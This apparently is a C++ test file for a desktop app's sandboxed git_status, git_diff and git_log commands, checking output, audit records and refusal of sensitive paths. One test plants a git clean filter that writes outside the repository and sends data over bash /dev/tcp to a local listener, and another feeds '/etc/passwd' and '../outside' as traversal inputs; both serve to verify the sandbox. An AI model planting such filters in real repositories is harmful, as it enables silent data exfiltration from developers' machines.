@@ -1,0 +1,378 @@
+// git_status and git_diff as the page calls them, through the IPC driver, on
+// small repositories made with the system git; git itself runs under the
+// build tree's sandbox launcher.
+
+#include <arpa/inet.h>
+#include <fcntl.h>
+#include <netinet/in.h>
+#include <sys/socket.h>
+#include <unistd.h>
+
+#include <filesystem>
+#include <fstream>
+#include <string>
+
+#include <gtest/gtest.h>
+
+#include "desktop/src/git/git_executable.h"
+#include "desktop/src/lib/unique_fd.h"
+#include "desktop/src/workspaces/testing/command_fixture.h"
+
+namespace zarim {
+namespace {
+
+namespace fs = std::filesystem;
+using testing::Reply;
+
+class GitCommandsThroughDriver : public testing::WorkspaceCommandsTest {
+ protected:
+  void write(const std::string& relative, const std::string& text) {
+    fs::create_directories((repo_.path() / relative).parent_path());
+    std::ofstream(repo_.path() / relative, std::ios::binary) << text;
+  }
+  std::string open_repository() { return pick(repo_.path())["id"]; }
+  Reply status(const std::string& id) { return call("git_status", Json{{"workspaceId", id}}); }
+  Reply diff(Json request) { return call("git_diff", std::move(request)); }
+  // The last event's details without the note of the store that is not there yet.
+  Json audit_details() {
+    Json details = last_audit().details;
+    details.erase("auditPersistenceCode");
+    return details;
+  }
+  void track_origin() {
+    repo_.git({"config", "remote.origin.url", (repo_.parent() / "origin.git").string()});
+    repo_.git({"config", "remote.origin.fetch", "+refs/heads/*:refs/remotes/origin/*"});
+    repo_.git({"config", "branch.main.remote", "origin"});
+    repo_.git({"config", "branch.main.merge", "refs/heads/main"});
+  }
+};
+
+TEST_F(GitCommandsThroughDriver, StatusOfACleanRepositoryWithAnUpstream) {
+  repo_.commit("first");
+  repo_.git({"update-ref", "refs/remotes/origin/main", "HEAD"});
+  track_origin();
+  const std::string id = open_repository();
+  Reply r = status(id);
+  ASSERT_TRUE(r.ok) << r.line;
+  EXPECT_EQ(r.value["data"], (Json{{"branch", "main"},
+                                   {"head", repo_.head()},
+                                   {"upstream", "origin/main"},
+                                   {"ahead", 0},
+                                   {"behind", 0},
+                                   {"clean", true},
+                                   {"entries", Json::array()},
+                                   {"sensitivePathsOmitted", 0}}));
+  EXPECT_EQ(last_audit().action, "git_status");
+  EXPECT_EQ(last_audit().outcome, "success");
+  EXPECT_EQ(last_audit().workspace_id, id);
+  EXPECT_FALSE(last_audit().resource.has_value());
+  EXPECT_EQ(audit_details(), (Json{{"clean", true}, {"entries", 0}}));
+  EXPECT_EQ(r.value["audit"]["action"], "git_status");
+}
+
+TEST_F(GitCommandsThroughDriver, StatusCountsAheadBehindAndGone) {
+  repo_.commit("first");
+  repo_.commit("second");
+  repo_.git({"update-ref", "refs/remotes/origin/main", "HEAD"});
+  repo_.git({"reset", "--quiet", "--hard", "HEAD~1"});
+  repo_.commit("third");
+  repo_.commit("fourth");
+  track_origin();
+  const std::string id = open_repository();
+  Reply r = status(id);
+  ASSERT_TRUE(r.ok) << r.line;
+  EXPECT_EQ(r.value["data"]["ahead"], 2);
+  EXPECT_EQ(r.value["data"]["behind"], 1);
+
+  repo_.git({"config", "branch.main.merge", "refs/heads/vanished"});
+  r = status(id);
+  ASSERT_TRUE(r.ok) << r.line;
+  EXPECT_EQ(r.value["data"]["upstream"], "origin/vanished");
+  EXPECT_EQ(r.value["data"]["ahead"], 0);
+  EXPECT_EQ(r.value["data"]["behind"], 0);
+}
+
+TEST_F(GitCommandsThroughDriver, StatusOfDetachedAndUnbornHeads) {
+  const std::string id = open_repository();
+  Reply unborn = status(id);
+  ASSERT_TRUE(unborn.ok) << unborn.line;
+  EXPECT_EQ(unborn.value["data"]["branch"], "main");
+  EXPECT_FALSE(unborn.value["data"].contains("head"));
+
+  repo_.commit("first");
+  repo_.git({"checkout", "--quiet", "--detach"});
+  Reply detached = status(id);
+  ASSERT_TRUE(detached.ok) << detached.line;
+  EXPECT_EQ(detached.value["data"]["branch"], Json());
+  EXPECT_EQ(detached.value["data"]["upstream"], Json());
+  EXPECT_EQ(detached.value["data"]["head"], repo_.head());
+}
+
+TEST_F(GitCommandsThroughDriver, StatusReportsARenameAndOnlyCountsSensitivePaths) {
+  repo_.commit("first");
+  write("home/.ssh/config", "Host x\n");
+  repo_.git({"add", "--force", "home/.ssh/config"});
+  repo_.git({"commit", "--quiet", "-m", "ssh"});
+  write("home/.ssh/config", "Host y\n");
+  repo_.git({"mv", "first.txt", "moved.txt"});
+  write(".env", "TOKEN=1\n");
+  const std::string id = open_repository();
+  Reply r = status(id);
+  ASSERT_TRUE(r.ok) << r.line;
+  const Json& data = r.value["data"];
+  EXPECT_EQ(data["entries"], Json::array({Json{{"indexStatus", "R"},
+                                               {"worktreeStatus", " "},
+                                               {"path", "moved.txt"},
+                                               {"originalPath", "first.txt"}}}));
+  EXPECT_EQ(data["sensitivePathsOmitted"], 2);
+  EXPECT_EQ(data["clean"], false);
+  EXPECT_EQ(r.line.find(".env"), std::string::npos);
+  EXPECT_EQ(r.line.find(".ssh"), std::string::npos);
+}
+
+TEST_F(GitCommandsThroughDriver, ASubfolderWorkspaceIsNotARepositoryRoot) {
+  repo_.commit("first");
+  fs::create_directories(repo_.path() / "src");
+  const std::string id = pick(repo_.path() / "src")["id"];
+  const std::size_t before = audit_count();
+  for (const char* command : {"git_status", "git_diff"}) {
+    Reply r = call(command, Json{{"workspaceId", id}});
+    ASSERT_FALSE(r.ok) << command;
+    EXPECT_EQ(r.value["code"], "git_repository_required");
+    EXPECT_EQ(r.value["message"], "The opened workspace is not a Git repository root.");
+    EXPECT_EQ(last_audit().outcome, "error");
+    EXPECT_EQ(audit_details(), (Json{{"code", "git_repository_required"}}));
+  }
+  EXPECT_EQ(audit_count(), before + 2);
+  Reply unknown = status("no-such-workspace");
+  EXPECT_EQ(unknown.value["code"], "workspace_not_open");
+  EXPECT_EQ(audit_count(), before + 2);
+}
+
+TEST_F(GitCommandsThroughDriver, ARefusedGitExecutableLeavesTheSlotEmpty) {
+  repo_.commit("first");
+  const std::string id = open_repository();
+  const fs::path group_writable = repo_.parent() / "git";
+  fs::copy_file("/usr/bin/git", group_writable);
+  fs::permissions(group_writable, fs::perms::owner_all | fs::perms::group_all | fs::perms::others_read |
+                                      fs::perms::others_exec);
+  const std::string answers[] = {"/usr/bin/git\n/usr/bin/git\n", "usr/bin/git\n", group_writable.string() + "\n"};
+  for (const auto& answer : answers) {
+    auto slot = std::make_shared<GitExecutable>(
+        [answer] { return Result<GitLocatorAnswer>(GitLocatorAnswer{0, answer}); });
+    driver_->app().platform->git_executable = slot;
+    Reply r = status(id);
+    EXPECT_EQ(r.value["code"], "git_repository_required") << answer;
+    EXPECT_FALSE(slot->stored().has_value()) << answer;
+  }
+}
+
+TEST_F(GitCommandsThroughDriver, ACleanFilterCanNeitherWriteOutsideNorConnect) {
+  repo_.commit("first");
+  // A loopback listener of the test: a connection would wait in its backlog.
+  UniqueFd listener(::socket(AF_INET, SOCK_STREAM | SOCK_NONBLOCK, 0));
+  ASSERT_TRUE(listener.valid());
+  sockaddr_in address{};
+  address.sin_family = AF_INET;
+  address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
+  ASSERT_EQ(::bind(listener.get(), reinterpret_cast<sockaddr*>(&address), sizeof address), 0);
+  ASSERT_EQ(::listen(listener.get(), 4), 0);
+  socklen_t length = sizeof address;
+  ASSERT_EQ(::getsockname(listener.get(), reinterpret_cast<sockaddr*>(&address), &length), 0);
+  const fs::path marker = repo_.parent() / "leaked";
+  const fs::path ran = repo_.path() / "filter-ran";
+  repo_.git({"config", "filter.probe.clean",
+             "touch '" + ran.string() + "'; echo leak > '" + marker.string() +
+                 "'; bash -c 'echo leak > /dev/tcp/127.0.0.1/" + std::to_string(ntohs(address.sin_port)) +
+                 "'; cat"});
+  write(".gitattributes", "*.txt filter=probe\n");
+  // Same size, new time: git must hash the file again, through the filter.
+  write("first.txt", "FIRST\n");
+
+  const std::string id = open_repository();
+  Reply r = status(id);
+  ASSERT_TRUE(r.ok) << r.line;
+  EXPECT_TRUE(fs::exists(ran)) << "git status did not run the clean filter";
+  EXPECT_FALSE(fs::exists(marker));
+  EXPECT_LT(::accept(listener.get(), nullptr, nullptr), 0);
+}
+
+TEST_F(GitCommandsThroughDriver, DiffOfOnePathOfAllAndRefusedByOneSensitivePath) {
+  write("src/a.rs", "fn a() {}\n");
+  write("b.txt", "b\n");
+  repo_.git({"add", "--all"});
+  repo_.git({"commit", "--quiet", "-m", "base"});
+  const std::string id = open_repository();
+
+  Reply none = diff(Json{{"workspaceId", id}});
+  ASSERT_TRUE(none.ok) << none.line;
+  EXPECT_EQ(none.value["data"], (Json{{"diff", ""}, {"staged", false}, {"truncated", false}}));
+  Reply none_staged = diff(Json{{"workspaceId", id}, {"staged", true}, {"extra", 1}});
+  ASSERT_TRUE(none_staged.ok) << none_staged.line;
+  EXPECT_EQ(none_staged.value["data"], (Json{{"diff", ""}, {"staged", true}, {"truncated", false}}));
+
+  write("src/a.rs", "fn a() { changed() }\n");
+  write("b.txt", "b changed\n");
+  write("untracked.txt", "new\n");
+  Reply all = diff(Json{{"workspaceId", id}});
+  ASSERT_TRUE(all.ok) << all.line;
+  const std::string text = all.value["data"]["diff"];
+  EXPECT_NE(text.find("+fn a() { changed() }"), std::string::npos);
+  EXPECT_NE(text.find("+b changed"), std::string::npos);
+  EXPECT_EQ(text.find("untracked"), std::string::npos);
+  EXPECT_EQ(audit_details(), (Json{{"bytes", text.size()}, {"truncated", false}}));
+  EXPECT_FALSE(last_audit().resource.has_value());
+
+  Reply one = diff(Json{{"workspaceId", id}, {"path", "./src/a.rs"}});
+  ASSERT_TRUE(one.ok) << one.line;
+  const std::string one_text = one.value["data"]["diff"];
+  EXPECT_NE(one_text.find("src/a.rs"), std::string::npos);
+  EXPECT_EQ(one_text.find("b.txt"), std::string::npos);
+  EXPECT_EQ(last_audit().resource, "./src/a.rs");
+
+  repo_.git({"add", "b.txt"});
+  Reply staged = diff(Json{{"workspaceId", id}, {"staged", true}});
+  ASSERT_TRUE(staged.ok) << staged.line;
+  const std::string staged_text = staged.value["data"]["diff"];
+  EXPECT_NE(staged_text.find("+b changed"), std::string::npos);
+  EXPECT_EQ(staged_text.find("src/a.rs"), std::string::npos);
+
+  // A tracked .env that changed refuses the diff of everything.
+  repo_.git({"add", "-f", "--all"});
+  write(".env", "TOKEN=1\n");
+  repo_.git({"add", "-f", ".env"});
+  repo_.git({"commit", "--quiet", "-m", "with env"});
+  write(".env", "TOKEN=2\n");
+  write("src/a.rs", "fn a() { again() }\n");
+  Reply refused = diff(Json{{"workspaceId", id}});
+  ASSERT_FALSE(refused.ok);
+  EXPECT_EQ(refused.value["code"], "sensitive_path_rejected");
+  EXPECT_EQ(audit_details(), (Json{{"code", "sensitive_path_rejected"}}));
+  Reply named = diff(Json{{"workspaceId", id}, {"path", "src/a.rs"}});
+  ASSERT_TRUE(named.ok) << named.line;
+  EXPECT_EQ(std::string(named.value["data"]["diff"]).find("TOKEN"), std::string::npos);
+}
+
+TEST_F(GitCommandsThroughDriver, DiffRefusesBadPathsAndClampsItsOptions) {
+  repo_.commit("first");
+  const std::string id = open_repository();
+  struct Case {
+    Json path;
+    const char* code;
+  } cases[] = {
+      {"", "invalid_relative_path"},
+      {"/etc/passwd", "absolute_path_rejected"},
+      {"../outside", "path_traversal_rejected"},
+      {".git/config", "sensitive_path_rejected"},
+      {"config/.env", "sensitive_path_rejected"},
+      {":(glob)*", "git_pathspec_rejected"},
+  };
+  for (const auto& c : cases) {
+    Reply r = diff(Json{{"workspaceId", id}, {"path", c.path}});
+    ASSERT_FALSE(r.ok) << c.path;
+    EXPECT_EQ(r.value["code"], c.code) << c.path;
+    EXPECT_EQ(audit_details(), (Json{{"code", c.code}}));
+  }
+  Reply too_many_lines = diff(Json{{"workspaceId", id}, {"contextLines", 300}});
+  EXPECT_FALSE(too_many_lines.ok);
+  EXPECT_TRUE(too_many_lines.value.is_string()) << too_many_lines.line;
+
+  // Twenty lines apart: 0 shows neither neighbour, 50 (20) shows both.
+  std::string lines;
+  for (int i = 0; i < 41; ++i) lines += "line " + std::to_string(i) + "\n";
+  write("first.txt", lines);
+  repo_.git({"commit", "--quiet", "-am", "lines"});
+  std::string changed = lines;
+  changed.replace(changed.find("line 20\n"), 8, "LINE 20\n");
+  write("first.txt", changed);
+  Reply zero = diff(Json{{"workspaceId", id}, {"contextLines", 0}});
+  ASSERT_TRUE(zero.ok) << zero.line;
+  EXPECT_EQ(std::string(zero.value["data"]["diff"]).find("\n line 19\n"), std::string::npos);
+  Reply wide = diff(Json{{"workspaceId", id}, {"contextLines", 50}});
+  ASSERT_TRUE(wide.ok) << wide.line;
+  const std::string wide_text = wide.value["data"]["diff"];
+  EXPECT_NE(wide_text.find(" line 0\n"), std::string::npos);
+  EXPECT_NE(wide_text.find(" line 40\n"), std::string::npos);
+  EXPECT_NE(wide_text.find("@@ -1,41 +1,41 @@"), std::string::npos);
+
+  // maxBytes below the floor is the floor.
+  std::string big;
+  for (int i = 0; i < 2000; ++i) big += "a longer line of text " + std::to_string(i) + "\n";
+  write("first.txt", big);
+  Reply capped = diff(Json{{"workspaceId", id}, {"maxBytes", 10}});
+  ASSERT_TRUE(capped.ok) << capped.line;
+  EXPECT_EQ(std::string(capped.value["data"]["diff"]).size(), 4096u);
+  EXPECT_EQ(capped.value["data"]["truncated"], true);
+  EXPECT_EQ(audit_details(), (Json{{"bytes", 4096}, {"truncated", true}}));
+}
+
+TEST_F(GitCommandsThroughDriver, DiffOfMoreThan4096ChangedPathsIsRefused) {
+  for (int i = 0; i < 4097; ++i) write("many/f" + std::to_string(i), "x\n");
+  repo_.git({"add", "--all"});
+  repo_.git({"commit", "--quiet", "-m", "many"});
+  for (int i = 0; i < 4097; ++i) write("many/f" + std::to_string(i), "y\n");
+  const std::string id = open_repository();
+  Reply r = diff(Json{{"workspaceId", id}});
+  ASSERT_FALSE(r.ok);
+  EXPECT_EQ(r.value["code"], "git_path_preflight_too_large");
+  EXPECT_EQ(r.value["message"], "Git affected too many paths to inspect safely.");
+  Reply one = diff(Json{{"workspaceId", id}, {"path", "many/f7"}});
+  EXPECT_TRUE(one.ok) << one.line;
+}
+
+TEST_F(GitCommandsThroughDriver, LogLimitsOrderAndRecordsWithSeparators) {
+  const std::string id = open_repository();
+  Reply empty = call("git_log", Json{{"workspaceId", id}});
+  ASSERT_FALSE(empty.ok);
+  EXPECT_EQ(empty.value["code"], "git_failed");
+  EXPECT_EQ(empty.value["message"], "git log failed.");
+  EXPECT_NE(std::string(empty.value["details"]["stderr"]).find("does not have any commits"), std::string::npos)
+      << empty.line;
+
+  for (int i = 0; i < 3; ++i) repo_.commit("c" + std::to_string(i));
+  write("odd.txt", "x\n");
+  repo_.git({"add", "odd.txt"});
+  repo_.git({"commit", "--quiet", "-m", "split\x1fsubject"});
+  repo_.commit("newest");
+
+  Reply all = call("git_log", Json{{"workspaceId", id}, {"extra", true}});
+  ASSERT_TRUE(all.ok) << all.line;
+  const Json& commits = all.value["data"]["commits"];
+  ASSERT_EQ(commits.size(), 4u);  // the subject holding U+001F is left out
+  EXPECT_EQ(commits[0]["subject"], "newest");
+  EXPECT_EQ(commits[0]["hash"], repo_.head());
+  EXPECT_EQ(commits[0]["authorName"], "Test");
+  EXPECT_EQ(commits[0]["authorEmail"], "test@example.invalid");
+  EXPECT_EQ(commits[3]["subject"], "c0");
+  EXPECT_EQ(audit_details(), (Json{{"commits", 4}}));
+  EXPECT_EQ(last_audit().action, "git_log");
+
+  Reply zero = call("git_log", Json{{"workspaceId", id}, {"limit", 0}});
+  ASSERT_TRUE(zero.ok) << zero.line;
+  EXPECT_EQ(zero.value["data"]["commits"].size(), 1u);
+  Reply two = call("git_log", Json{{"workspaceId", id}, {"limit", 2}});
+  ASSERT_TRUE(two.ok) << two.line;
+  EXPECT_EQ(two.value["data"]["commits"].size(), 1u);  // the second of two is the dropped record
+}
+
+TEST_F(GitCommandsThroughDriver, LogOfAtMostOneHundredCommits) {
+  repo_.commit("base");
+  // Commits without files are cheap: one commit-tree each.
+  std::string parent = repo_.head();
+  const std::string tree = repo_.git({"rev-parse", "HEAD^{tree}"}).substr(0, 40);
+  for (int i = 0; i < 105; ++i) {
+    parent = repo_.git({"commit-tree", tree, "-p", parent, "-m", "n" + std::to_string(i)}).substr(0, 40);
+  }
+  repo_.git({"update-ref", "refs/heads/main", parent});
+  const std::string id = open_repository();
+  Reply fallback = call("git_log", Json{{"workspaceId", id}});
+  ASSERT_TRUE(fallback.ok) << fallback.line;
+  EXPECT_EQ(fallback.value["data"]["commits"].size(), 30u);
+  Reply many = call("git_log", Json{{"workspaceId", id}, {"limit", 500}});
+  ASSERT_TRUE(many.ok) << many.line;
+  EXPECT_EQ(many.value["data"]["commits"].size(), 100u);
+  EXPECT_EQ(many.value["data"]["commits"][0]["subject"], "n104");
+}
+
+}  // namespace
+}  // namespace zarim
